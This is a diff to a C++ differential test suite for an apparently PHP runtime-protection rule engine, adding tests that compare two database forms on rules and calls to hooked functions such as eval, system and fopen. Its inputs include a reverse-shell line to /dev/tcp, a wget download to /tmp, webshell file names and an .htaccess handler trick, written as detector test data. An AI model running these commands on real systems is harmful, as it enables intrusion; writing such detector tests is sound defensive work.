@@ -8,7 +8,9 @@
 // and without the log flag, black-listed domains, functions that name them
 // in params_pattern_list (some with a lower-case letter, which a mark
 // changes), and danger files with false-positive exceptions; a second test
-// replays generated sources with one false-positive rule per ten rules.
+// replays generated sources with one false-positive rule per ten rules, a
+// third conditions that Hyperscan takes only in another form, a fourth the
+// default rule set with calls of every hooked function.
 //
 // Excluded from the comparison, as the README says: the marking of the
 // call's letter in later calls (each call gets its own fresh copy of the
@@ -302,6 +304,21 @@ TEST(MkpdDifferential, BothFormsGiveTheSameVerdictOnEveryCall) {
     }
 }
 
+// The database's verdict on call c, through the descriptors of an attached
+// pair.
+result_record database_verdict(const call& c, const std::map<std::string, const void*>& descriptors) {
+    tavo_set_cur_php_fname(SCRIPTS[c.script], nullptr, 1);
+    tavo_free_func_params_new();
+    for (const std::string& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
+    tavo_reset_logger_rce();
+    const auto found = descriptors.find(FUNCTIONS[c.function].name);
+    std::string text = c.text;
+    result_record r;
+    tavo_pd_database_check(&r, found != descriptors.end() ? found->second : nullptr, text.data(), text.size(), 0, 0,
+                           0);
+    return r;
+}
+
 // The cases that once differed, each on its own: a rule that sees the mark
 // of a black-listed domain, an rce pattern whose log flag makes the verdict
 // internal, and a rule with danger files whose exception matches the
@@ -346,14 +363,7 @@ TEST(MkpdDifferential, FastListChecksAndDangerExceptionsJudgeAsTheStorage) {
                                  {301, TAVO_KIND_COMMON}, {0, 0}, {302, TAVO_KIND_COMMON}};
     for (std::size_t i = 0; i < s.trace.size(); ++i) {
         SCOPED_TRACE(describe(s.trace[i]));
-        const call& c = s.trace[i];
-        tavo_set_cur_php_fname(SCRIPTS[c.script], nullptr, 1);
-        tavo_free_func_params_new();
-        for (const std::string& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
-        tavo_reset_logger_rce();
-        std::string text = c.text;
-        result_record r;
-        tavo_pd_database_check(&r, descriptors[FUNCTIONS[c.function].name], text.data(), text.size(), 0, 0, 0);
+        const result_record r = database_verdict(s.trace[i], descriptors);
         EXPECT_EQ(r.rule_id, verdicts[i].rule);
         EXPECT_EQ(r.kind, verdicts[i].kind);
     }
@@ -405,3 +415,109 @@ TEST(MkpdDifferential, GeneratedSourcesAgreeOnEveryCall) {
 }
 
 }  // namespace
+
+// Conditions Hyperscan cannot take as they are (a lookbehind, a negative
+// lookahead) are found in another form and confirmed by PCRE; several rules
+// share a letter, so the bits of the conditions are ordered after every
+// detection's. Each call is judged by both forms and by hand.
+TEST(MkpdDifferential, ConditionsInEveryFormSetTheirOwnBits) {
+    scenario s;
+    s.header = "preffix:\n";
+    for (const auto& f : FUNCTIONS) s.header += std::string("  - ") + f.letter + ": [" + f.name + "]\n";
+    s.header += "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n";
+    auto rule = [](int id, const char* detection, const char* function, const std::string& conditions) {
+        return "  - rule:\n      id: " + std::to_string(id) + "\n      detection: '" + detection +
+               "'\n      funcname: " + function + "\n" + conditions + "      group_id: 1\n      action: BLOCK\n";
+    };
+    s.rules = {
+        rule(400, "c:E", "eval", "      check_buf: 'r:(?<![\\w$>])(?:system|exec)\\s*\\(\\s*[$\"]'\n"),
+        rule(401, "c:F", "fopen",
+             "      file_op_name: 'r:(?:^|/)up/.*\\.(?i:jpe?g|txt)$'\n      file_op_content: 'r:^[wax]|\\+'\n"),
+        rule(402, "c:S", "system", "      check_buf: 'r:\\bsh\\s+-i\\b'\n"),
+        rule(403, "c:S", "system", "      check_buf: 'r:^(?:25|587)$'\n      script_ext: 'r:^(?!.*upload)'\n"),
+        rule(404, "c:S", "system", "      script_ext: 'r:/up/'\n"),
+    };
+    // eval, fopen, system by their place in FUNCTIONS; scripts by theirs.
+    s.trace = {{0, "E|", {"system(\"id\");"}, 0, 0, 0},
+               {0, "E|", {"mysystem(\"id\");"}, 0, 0, 0},
+               {2, "F|", {"/w/up/a.JPG", "w"}, 0, 0, 0},
+               {2, "F|", {"/w/up/a.JPG", "r"}, 0, 0, 0},
+               {2, "F|", {"/w/up/a.php", "w"}, 0, 0, 0},
+               {1, "S|", {"sh -i"}, 0, 0, 0},
+               {1, "S|", {"bash -i"}, 0, 0, 0},
+               {1, "S|", {"587"}, 2, 0, 0},
+               {1, "S|", {"587"}, 3, 0, 0},
+               {1, "S|", {"ls"}, 2, 0, 0}};
+    const int32_t verdicts[] = {400, 0, 401, 0, 0, 402, 0, 403, 404, 0};
+    EXPECT_EQ(first_disagreement(s), "");
+    TempDir dir;
+    write_file(dir.file("rules.yaml"), s.sources());
+    std::map<std::string, const void*> descriptors;
+    ASSERT_EQ(attach_both(dir, &descriptors), "");
+    for (std::size_t i = 0; i < s.trace.size(); ++i) {
+        SCOPED_TRACE(describe(s.trace[i]));
+        EXPECT_EQ(database_verdict(s.trace[i], descriptors).rule_id, verdicts[i]);
+    }
+    tavo_reset_logger_rce();
+    detach_both();
+}
+
+// The default rule set (rules/) in both forms, and calls of every hooked
+// function with the kinds of parameters and scripts its rules look at:
+// commands and code, upload, cache and temporary paths, written contents,
+// open modes, ports and hosts, from scripts of the application, of a mailer,
+// of upload folders and of odd names.
+TEST(MkpdDifferential, DefaultRulesAgreeOnEveryCall) {
+    TempDir dir;
+    tavo_test::copy_dir_files(std::string(EXAMPLES_DIR) + "/../rules", dir.path());
+    std::map<std::string, const void*> descriptors;
+    ASSERT_EQ(attach_both(dir, &descriptors), "");
+    ASSERT_FALSE(descriptors.empty());
+    std::vector<std::pair<std::string, char>> functions;
+    for (const auto& [name, descriptor] : descriptors) {
+        char info[3] = {};
+        if (tavo_is_function_hooked(name.c_str(), info) != nullptr) functions.emplace_back(name, info[0]);
+    }
+    ASSERT_FALSE(functions.empty());
+    const char* const scripts[] = {"/srv/www/index.php",
+                                   "/srv/www/wp-content/plugins/hello/hello.php",
+                                   "/srv/www/wp-content/plugins/cache/store.php",
+                                   "/srv/www/wp-content/uploads/2024/12/relay.php",
+                                   "/srv/www/vendor/phpmailer/phpmailer/src/SMTP.php",
+                                   "/srv/www/wp-admin/includes/misc.php",
+                                   "/srv/www/wp-content/uploads/2024/12/logo.jpg",
+                                   "/tmp/phpA1b2C3",
+                                   "/srv/www/wso.php",
+                                   "/srv/www/.cache.php"};
+    const char* const params[] = {"system(\"id\");", "$_GET['c']", "echo 1;", "mysystem(\"id\");", "eval($x);",
+                                  "127.0.0.1", "587", "smtp.example.com:25", "tcp://mx.example.com:465", "80",
+                                  "/srv/www/wp-content/cache/x.php", "/srv/www/wp-content/uploads/2024/12/x.php",
+                                  "/srv/www/wp-content/uploads/2024/12/a.jpg", "/srv/www/wp-content/uploads/n.txt",
+                                  "<?php return 42;", "<?= 1 ?>", "GIF89a", "w", "r", "rb", "a+", "x",
+                                  "AddType application/x-httpd-php .jpg", "/srv/www/.htaccess", "/srv/www/.user.ini",
+                                  "/tmp/phpA1b2C3", "/tmp/x", "php://input", "data:text/plain,1",
+                                  "https://pastebin.com/raw/x", "/srv/www/c99.php", "/srv/www/a.TXT", "favicon.ico",
+                                  "id | sh", "sh -i", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
+                                  "wget http://e.example/x -O /tmp/x", "base64 -d", "ls -la", ""};
+    const char letters[] = "EDISWNUM";
+    std::mt19937 rng(11);
+    int disagreements = 0;
+    for (int n = 0; n < 3000 && disagreements < 5; ++n) {
+        const auto& [function, letter] = functions[rng() % functions.size()];
+        std::string text = std::string(1, letter) + "|";
+        for (int k = static_cast<int>(rng() % 4); k > 0; --k) text += std::string(1, letters[rng() % 8]) + "|";
+        std::vector<std::string> args;
+        for (int p = static_cast<int>(rng() % 4); p > 0; --p) args.emplace_back(params[rng() % std::size(params)]);
+        const char* script = scripts[rng() % std::size(scripts)];
+        const int level = rng() % 4 == 0 ? static_cast<int>(rng() % 4) : 0;
+        tavo_set_cur_php_fname(script, nullptr, 1);
+        const std::string d = compare_call(function.c_str(), text, args, descriptors[function], level, 0);
+        if (d.empty()) continue;
+        ++disagreements;
+        std::string shown;
+        for (const std::string& a : args) shown += " \"" + a + "\"";
+        ADD_FAILURE() << function << " \"" << text << "\" script " << script << " level " << level << " params"
+                      << shown << d;
+    }
+    detach_both();
+}
